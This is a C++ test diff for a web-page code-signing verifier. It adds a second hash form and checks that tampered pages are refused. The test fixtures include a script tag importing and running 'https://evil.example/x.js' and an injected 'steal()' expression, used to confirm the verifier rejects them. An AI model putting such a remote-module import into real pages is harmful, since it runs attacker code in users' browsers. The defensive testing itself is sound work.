@@ -66,7 +66,7 @@ class SignatureTest : public ::testing::Test {
     auto set = Of(page);
     EXPECT_TRUE(set.has_value());
     std::string sig = signer_.Sign("wisp-signature-v1\nkey=test.signer\napp=" + app + "\nversion=" + version +
-                                   "\ncode=" + set->Hash + "\n");
+                                   "\ncode=" + set->Hash + "\ncode2=" + set->HashV2 + "\n");
     return "v1 key=test.signer app=" + app + " version=" + version + " sig=" + sig;
   }
 
@@ -83,6 +83,32 @@ class SignatureTest : public ::testing::Test {
   base::ScopedTempDir dir_;
   OpenSslKey root_, signer_;
 };
+
+const std::string kOutsideModule =
+    "<script type=module>import x from 'https://evil.example/x.js'; x()</script>";
+
+TEST_F(SignatureTest, TheStatementCoversBothForms) {
+  // Signed with the first form alone (as an older signer did): refused.
+  const std::string body = "<button onclick='go()'>go</button><div quarl><p text=\"name\"></p></div>";
+  auto set = Of(Page("", body));
+  ASSERT_TRUE(set);
+  EXPECT_EQ(SignedStatement("k", "a", "1", *set),
+            "wisp-signature-v1\nkey=k\napp=a\nversion=1\ncode=" + set->Hash + "\ncode2=" + set->HashV2 + "\n");
+  auto keys = ParseKeys(KeyList({}));
+  ASSERT_TRUE(keys);
+  const std::string first_only =
+      "v1 key=test.signer app=notes version=1.0 sig=" +
+      signer_.Sign("wisp-signature-v1\nkey=test.signer\napp=notes\nversion=1.0\ncode=" + set->Hash + "\n");
+  auto r = Check(*keys, Page(first_only, body));
+  ASSERT_FALSE(r);
+  EXPECT_EQ(r.error().message(), "codeset: the signature does not match: the code changed since it was signed");
+  // A rewrite the first form cannot see leaves its hash alone.
+  const std::string rewritten = "<button onclick='go()'>go</button><div quarl><p text=\"steal()\"></p></div>";
+  EXPECT_EQ(Of(Page("", rewritten))->Hash, set->Hash);
+  EXPECT_NE(Of(Page("", rewritten))->HashV2, set->HashV2);
+  EXPECT_FALSE(Check(*keys, Page(Content(Page("", body)), rewritten)));
+  EXPECT_TRUE(Check(*keys, Page(Content(Page("", body)), body)));
+}
 
 TEST_F(SignatureTest, VerifiesAndRefuses) {
   auto keys = ParseKeys(KeyList({}));
@@ -120,6 +146,13 @@ TEST_F(SignatureTest, VerifiesAndRefuses) {
       {Page(Content(Page("", body + "<script src=/a.js></script>")), body + "<script src=/a.js></script>"),
        "codeset: the signature does not match: a script loads without integrity from outside wispjs.fernwick.dev "
        "and app.fernwick.dev: /a.js"},
+      // Code only the second form sees: a rewritten expression, a module
+      // that loads an outside script.
+      {Page(content, body + "<div quarl><p text=\"steal()\"></p></div>"),
+       "codeset: the signature does not match: the code changed since it was signed"},
+      {Page(Content(Page("", body + kOutsideModule)), body + kOutsideModule),
+       "codeset: the signature does not match: a script loads without integrity from outside wispjs.fernwick.dev "
+       "and app.fernwick.dev: https://evil.example/x.js"},
   };
   for (const Case& c : cases) {
     auto r = Check(*keys, c.page);
@@ -133,6 +166,7 @@ TEST_F(SignatureTest, Revocations) {
   const std::string body = "<button onclick='go()'>go</button>";
   std::string page = Page(Content(Page("", body)), body);
   std::string hash = Of(page)->Hash;
+  std::string hash2 = Of(page)->HashV2;
   struct Case {
     KeyBundle bundle;
     std::string detail;
@@ -142,6 +176,7 @@ TEST_F(SignatureTest, Revocations) {
       {{.RevokedReleases = {"notes@1.0"}}, "notes 1.0 is revoked"},
       {{.RevokedReleases = {"notes@2.0"}}, ""},
       {{.RevokedCodes = {hash}}, "this code is revoked"},
+      {{.RevokedCodes = {hash2}}, "this code is revoked"},
   };
   for (const Case& c : cases) {
     auto keys = ParseKeys(KeyList(c.bundle));
